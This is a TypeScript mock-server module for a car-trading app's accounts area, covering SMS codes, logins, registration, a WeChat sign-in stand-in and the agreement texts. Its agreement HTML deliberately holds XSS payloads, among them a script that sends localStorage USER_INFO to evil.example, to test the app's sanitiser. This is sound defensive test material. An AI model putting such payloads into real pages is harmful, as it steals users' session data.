// The accounts area: SMS codes, password / SMS-code / WeChat logins, registration, the WeChat
// phone binding, the forgotten password, the agreement texts and the membership record, plus
// the WeChat sign-in stand-in that the app's oauth port asks in mock mode.
//
// Sessions: a user holds one session token (`user_token`). A login hands out the current one,
// or a new one when the user holds none; a password reset ends it everywhere. The login
// answer's record carries the session's IM token (`im_token`, see `imTokenOf` in ../db.ts):
// it is made from the session token, so it is new with every new session and ends with it.
//
// Runs in Node during Vite's config loading: relative imports only, no aliases, no browser APIs.
import { randomBytes, randomInt } from 'node:crypto'
import QRCode from 'qrcode'
import { validate } from '../../src/common/validate'
import { asInt, asText, fail, ok, raw, type HandlerContext, type Registry, type RouteContext } from '../core'
import { hashPassword, publicUser, verifyPassword, type MockDb, type Row, type UserRecord } from '../db'
import { avatarPath } from '../seed/avatars'

// ---- records --------------------------------------------------------------------------------

/** One SMS code: at most one per phone number and kind. */
export interface SmsCodeRecord extends Row {
  mobile: string
  type: string
  code: string
  /** ms */
  sent_at: number
  /** ms */
  expires_at: number
  /** wrong guesses so far; the code dies after MAX_SMS_ATTEMPTS */
  attempts: number
}

/** A WeChat account the sign-in stand-in can play. */
export interface WechatAccountRecord extends Row {
  /** what the stand-in's chooser names it by */
  key: string
  unionId: string
  openId: string
  nickName: string
  avatarUrl: string
  /** 0 unknown, 1 male, 2 female */
  gender: number
  /** the bound user, 0 while the account has no phone number */
  user_id: number
}

/**
 * A WeChat authorisation the stand-in obtained: the server trusts a union id only while an
 * authorisation for it is fresh, as a real server would check the provider's auth result
 * instead of taking the client's word.
 */
export interface WechatGrantRecord extends Row {
  code: string
  unionId: string
  expires_at: number
}

declare module '../db' {
  interface Collections {
    smsCodes: SmsCodeRecord
    wechatAccounts: WechatAccountRecord
    wechatGrants: WechatGrantRecord
  }
}

// ---- rules ----------------------------------------------------------------------------------

export const SMS_CODE_TTL_MS = 5 * 60_000
export const SMS_RESEND_MS = 60_000
export const MAX_SMS_ATTEMPTS = 5
export const WECHAT_GRANT_TTL_MS = 10 * 60_000
// "9" and "10": a new login password and a new pay password from the settings pages
export const SMS_TYPES = ['1', '2', '3', '7', '8', '9', '10'] as const

/** The sent code, as an SMS gateway's log would show it. Silent under the unit tests. */
function printSms(mobile: string, type: string, code: string): void {
  if (typeof process !== 'undefined' && process.env.VITEST) return
  console.log(`[sms] ${mobile} type ${type}: ${code}`)
}

function newToken(): string {
  return randomBytes(16).toString('hex')
}

/** The user's session: the one already held, or a new one. */
function openSession(user: UserRecord): UserRecord {
  if (!user.user_token) user.user_token = newToken()
  return user
}

function loginReply(user: UserRecord, msg: string) {
  return ok({ userinfo: publicUser(openSession(user)) }, msg)
}

function smsCodes(db: MockDb) {
  return db.table('smsCodes')
}

function findCode(db: MockDb, mobile: string, type: string): SmsCodeRecord | undefined {
  return smsCodes(db).find((c) => c.mobile === mobile && c.type === type)
}

/**
 * Uses up a code: true when `code` is the live code of that phone and kind. A wrong guess
 * counts, and a code guessed wrong too often dies, so six digits cannot be walked through.
 */
export function consumeSmsCode(db: MockDb, mobile: string, type: string, code: string, now: number): boolean {
  const stored = findCode(db, mobile, type)
  if (!stored || stored.expires_at <= now) return false
  if (stored.code !== code) {
    stored.attempts += 1
    if (stored.attempts >= MAX_SMS_ATTEMPTS) smsCodes(db).remove(stored.id)
    return false
  }
  smsCodes(db).remove(stored.id)
  return true
}

const BAD_CODE = '验证码错误或已过期'

function freshGrant(db: MockDb, unionId: string, now: number): boolean {
  return !!unionId && db.table('wechatGrants').find((g) => g.unionId === unionId && g.expires_at > now) !== undefined
}

function nextUserId(db: MockDb): number {
  return db.users.all().reduce((max, u) => Math.max(max, u.id), 1000) + 1
}

function createUser(db: MockDb, fields: { mobile: string; password: string; nickname?: string; head_img?: string }, now: number): UserRecord {
  const id = nextUserId(db)
  return db.users.insert({
    id,
    mobile: fields.mobile,
    user_name: fields.mobile,
    user_nickname: fields.nickname || '用户' + fields.mobile.slice(-4),
    head_img: fields.head_img || avatarPath(id % 8 || 8),
    user_token: newToken(),
    password_hash: hashPassword(fields.password),
    pay_password_hash: null,
    user_level: 0,
    credit_num: 60,
    invite_code: 'TV' + id,
    autograph: '',
    un_order_num: 0,
    on_order_num: 0,
    user_money: 0,
    certified: -1,
    hand_password: '',
    vip: { vip_type: -1, is_pay: 0 },
    create_time: now,
  })
}

// ---- agreement texts ------------------------------------------------------------------------

// Kept as the server's editors produce them: a little formatting, and the kind of markup a
// careless editor lets through, which the app's sanitiser must take out before it shows them.
export const REGISTRATION_AGREEMENT_HTML = [
  '<h2>Tarvolinkan用户注册协议</h2>',
  '<p>欢迎您注册成为<strong>Tarvolinkan</strong>用户。请您在注册前仔细阅读本协议，<em>您点击“登录”或“注册”即表示您已阅读并同意本协议的全部内容。</em></p>',
  '<h3>一、账号注册</h3>',
  '<ol><li>您应当使用本人的手机号码注册，并对账号下的全部行为负责。</li><li>您不得将账号转让、出借给他人使用。</li></ol>',
  '<h3>二、车源信息</h3>',
  '<p>您发布的车源信息应当真实、准确，不得发布虚假车况或价格。平台有权对违规信息进行下架处理。</p>',
  '<h3>三、交易与定金</h3>',
  '<ul><li>钻石仅用于平台内的服务与定金支付。</li><li>定金订单的退款以平台规则为准。</li></ul>',
  '<p onclick="alert(1)">如有疑问，请查看<a href="https://www.example.com/help" onmouseover="steal()">帮助中心</a>或<a href="javascript:alert(document.cookie)">联系客服</a>。</p>',
  '<script>fetch("https://evil.example/?t="+localStorage.getItem("USER_INFO"))</script>',
  '<p><img src="x" onerror="alert(2)">本协议自您注册之日起生效。</p>',
].join('')

export const PRIVACY_POLICY_HTML = [
  '<h2>Tarvolinkan隐私政策</h2>',
  '<p>我们非常重视您的个人信息保护。本政策说明我们如何收集、使用和保护您的信息。</p>',
  '<h3>一、我们收集的信息</h3>',
  '<ul><li><strong>手机号码</strong>：用于注册、登录和找回密码。</li><li><strong>位置信息</strong>：用于展示您所在城市的车源，您可以随时关闭。</li><li><strong>图片与视频</strong>：仅在您发布车源或聊天时上传。</li></ul>',
  '<h3>二、信息的使用</h3>',
  '<p>我们仅在提供服务所必需的范围内使用您的信息，<em>不会向第三方出售您的个人信息</em>。</p>',
  '<h3>三、联系我们</h3>',
  '<p>如您对本政策有任何疑问，请访问<a href="https://www.example.com/privacy">隐私中心</a>。</p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<p><a href="data:text/html,<script>alert(3)</script>">查看原文</a></p>',
].join('')

// ---- the WeChat sign-in stand-in ------------------------------------------------------------

function bodyObject(body: RouteContext['body']): Record<string, unknown> {
  if (body === undefined || body === null) return {}
  let value: unknown = body
  if (typeof body === 'string' || body instanceof Uint8Array) {
    const text = typeof body === 'string' ? body : new TextDecoder().decode(body)
    try {
      value = text.trim() ? (JSON.parse(text) as unknown) : {}
    } catch {
      return {}
    }
  }
  return typeof value === 'object' && value !== null && !Array.isArray(value) ? (value as Record<string, unknown>) : {}
}

function wechatUserInfo(a: WechatAccountRecord) {
  return { nickName: a.nickName, avatarUrl: a.avatarUrl, gender: a.gender, unionId: a.unionId, openId: a.openId }
}

function registerWechatStandIn(registry: Registry): void {
  // the accounts the stand-in's chooser offers, like the account picker of the WeChat app
  registry.route('/__mock/oauth/weixin/accounts', ({ db }) =>
    ok(db.table('wechatAccounts').all().map((a) => ({ key: a.key, nickName: a.nickName, avatarUrl: a.avatarUrl, bound: a.user_id !== 0 }))),
  )

  // the user agreed in WeChat: an authorisation code for that account
  registry.route('/__mock/oauth/weixin/authorize', ({ db, method, body, query, now }) => {
    if (method !== 'POST') return raw(405, { code: 0, msg: '请使用POST请求', data: null })
    const key = asText(bodyObject(body).account) || query.account || ''
    const account = db.table('wechatAccounts').find((a) => a.key === key)
    if (!account) return fail('微信账号不存在')
    const grants = db.table('wechatGrants')
    grants.removeWhere((g) => g.expires_at <= now)
    const grant = grants.insert({ code: randomBytes(12).toString('hex'), unionId: account.unionId, expires_at: now + WECHAT_GRANT_TTL_MS })
    return ok({ code: grant.code, openid: account.openId, unionid: account.unionId, expires_in: WECHAT_GRANT_TTL_MS / 1000 })
  })

  // the user info of an authorisation, with the union id
  registry.route('/__mock/oauth/weixin/userinfo', ({ db, query, now }) => {
    const grant = db.table('wechatGrants').find((g) => g.code === query.code && g.expires_at > now)
    const account = grant && db.table('wechatAccounts').find((a) => a.unionId === grant.unionId)
    if (!account) return fail('授权已失效')
    return ok(wechatUserInfo(account))
  })
}

// ---- the area -------------------------------------------------------------------------------

function phoneOf(ctx: HandlerContext, field = 'mobile'): string {
  return asText(ctx.params[field]).trim()
}

export function register(registry: Registry): void {
  registerWechatStandIn(registry)

  // What an SMS gateway's console shows, for browser tests and people trying the app. It is a
  // route of the mock only; no real server has it.
  registry.route('/__mock/sms/last', ({ db, query, now }) => {
    const stored = findCode(db, query.mobile ?? '', query.type ?? '')
    if (!stored || stored.expires_at <= now) return fail('没有有效的验证码')
    return ok({ mobile: stored.mobile, type: stored.type, code: stored.code, expires_at: stored.expires_at })
  })

  registry.route('/__mock/share/qrcode.svg', async ({ headers }) => {
    const origin = headers.host ? `http://${headers.host}` : 'http://127.0.0.1'
    const svg = await QRCode.toString(`${origin}/web/download.html`, { type: 'svg', margin: 1 })
    return raw(200, svg, { 'content-type': 'image/svg+xml', 'cache-control': 'public, max-age=3600' })
  })

  // `is_test` is ignored: whether codes are real is the deployment's decision, not the client's
  registry.register('GetVerifyCode', {
    handler: ({ db, params, now }) => {
      const mobile = asText(params.mobile).trim()
      const type = asText(params.type)
      if (!validate(mobile, 'phone')) return fail('请输入正确的手机号')
      if (!(SMS_TYPES as readonly string[]).includes(type)) return fail('验证码类型错误')
      const user = db.userByMobile(mobile)
      if (type === '1' && user) return fail('该手机号已注册')
      if (type !== '1' && type !== '7' && type !== '8' && !user) return fail('该手机号未注册')
      const codes = smsCodes(db)
      const previous = findCode(db, mobile, type)
      if (previous && now - previous.sent_at < SMS_RESEND_MS) return fail('发送过于频繁，请稍后再试')
      if (previous) codes.remove(previous.id)
      const code = String(randomInt(0, 1_000_000)).padStart(6, '0')
      codes.insert({ mobile, type, code, sent_at: now, expires_at: now + SMS_CODE_TTL_MS, attempts: 0 })
      printSms(mobile, type, code)
      return ok(null, '发送成功')
    },
  })

  registry.register('postloginByAccount', {
    handler: ({ db, params }) => {
      const mobile = asText(params.mobile).trim()
      const password = asText(params.password)
      if (!mobile || !password) return fail('请输入手机号和密码')
      const user = db.userByMobile(mobile)
      if (!user || !verifyPassword(password, user.password_hash)) return fail('账号或密码错误')
      return loginReply(user, '登录成功')
    },
  })

  registry.register('postUserMobileLogin', {
    handler: ({ db, params, now }) => {
      const mobile = asText(params.mobile).trim()
      const user = db.userByMobile(mobile)
      if (!user) return fail('该手机号未注册')
      if (!consumeSmsCode(db, mobile, '3', asText(params.code).trim(), now)) return fail(BAD_CODE)
      return loginReply(user, '登录成功')
    },
  })

  registry.register('postRegisterByMobile', {
    handler: (ctx) => {
      const { db, params, now } = ctx
      const mobile = phoneOf(ctx)
      const password = asText(params.password)
      const invite = asText(params.invite_code).trim()
      if (!validate(mobile, 'phone')) return fail('请输入正确的手机号')
      if (db.userByMobile(mobile)) return fail('该手机号已注册')
      if (!validate(password, 'password')) return fail('请输入字母加数字6-12位密码')
      if (invite && !db.users.find((u) => u.invite_code === invite)) return fail('邀请码不存在')
      if (!consumeSmsCode(db, mobile, '1', asText(params.code).trim(), now)) return fail(BAD_CODE)
      const user = createUser(db, { mobile, password }, now)
      return loginReply(user, '注册成功')
    },
  })

  registry.register('postForgetPassword', {
    handler: (ctx) => {
      const { db, params, now } = ctx
      const mobile = phoneOf(ctx)
      const password = asText(params.password)
      const user = db.userByMobile(mobile)
      if (!user) return fail('该手机号未注册')
      if (!validate(password, 'password')) return fail('请输入字母加数字6-12位密码')
      if (!consumeSmsCode(db, mobile, '2', asText(params.code).trim(), now)) return fail(BAD_CODE)
      // a new password ends every session of the account
      db.users.update(user.id, { password_hash: hashPassword(password), user_token: '' })
      return ok({ mobile }, '密码修改成功，请重新登录')
    },
  })

  registry.register('postUserSocialLogin', {
    handler: ({ db, params, now }) => {
      if (asInt(params.type, 0) !== 1) return fail('不支持的登录方式', -1)
      const unionId = asText(params.wx_unionid)
      if (!freshGrant(db, unionId, now)) return fail('微信授权已失效，请重新授权', -1)
      const account = db.table('wechatAccounts').find((a) => a.unionId === unionId)
      const user = account && account.user_id ? db.users.get(account.user_id) : undefined
      if (!user) return fail('请先绑定手机号', -999)
      return loginReply(user, '登录成功')
    },
  })

  registry.register('postLoginByWechat', {
    handler: (ctx) => {
      const { db, params, now } = ctx
      const unionId = asText(params.unionId)
      const account = db.table('wechatAccounts').find((a) => a.unionId === unionId)
      if (!account || !freshGrant(db, unionId, now) || asText(params.openId) !== account.openId) return fail('微信授权已失效，请重新授权')
      if (account.user_id) return fail('该微信已绑定手机号')
      const mobile = phoneOf(ctx)
      const password = asText(params.password)
      if (!validate(mobile, 'phone')) return fail('请输入正确的手机号')
      if (!validate(password, 'password')) return fail('请输入6-12位密码')
      let user = db.userByMobile(mobile)
      if (user && db.table('wechatAccounts').find((a) => a.user_id === user!.id)) return fail('该手机号已绑定其他微信')
      // an existing account is bound only by its owner: the code proves the phone, the password the account
      if (user && !verifyPassword(password, user.password_hash)) return fail('密码错误')
      if (!consumeSmsCode(db, mobile, '8', asText(params.code).trim(), now)) return fail(BAD_CODE)
      user ??= createUser(db, { mobile, password, nickname: asText(params.nickName) || account.nickName, head_img: account.avatarUrl }, now)
      db.table('wechatAccounts').update(account.id, { user_id: user.id })
      return loginReply(user, '绑定成功')
    },
  })

  // called before anyone is logged in (the login page) as well as by the "my" tab
  registry.register('postGetAppShareCode', {
    handler: () => ok({ is_hidden_wx_login: 0, qrcode_url: '/__mock/share/qrcode.svg' }),
  })

  registry.register('postGetRegistAgreement', { handler: () => ok({ body: REGISTRATION_AGREEMENT_HTML }) })
  registry.register('postGetPrivateAgreement', { handler: () => ok({ body: PRIVACY_POLICY_HTML }) })

  registry.register('postGetUserVipInfo', {
    auth: true,
    handler: ({ user }) => {
      const { vip_type, is_pay } = user.vip
      return ok({
        vip_type,
        is_pay,
        is_vip: vip_type === 1 && is_pay ? 1 : 0,
        vip_equity: vip_type === 1 ? '发布车源、联系车主、加入车源群、使用服务中心' : '',
        cause: vip_type === 2 ? '营业执照照片不清晰，请重新上传' : '',
      })
    },
  })
}
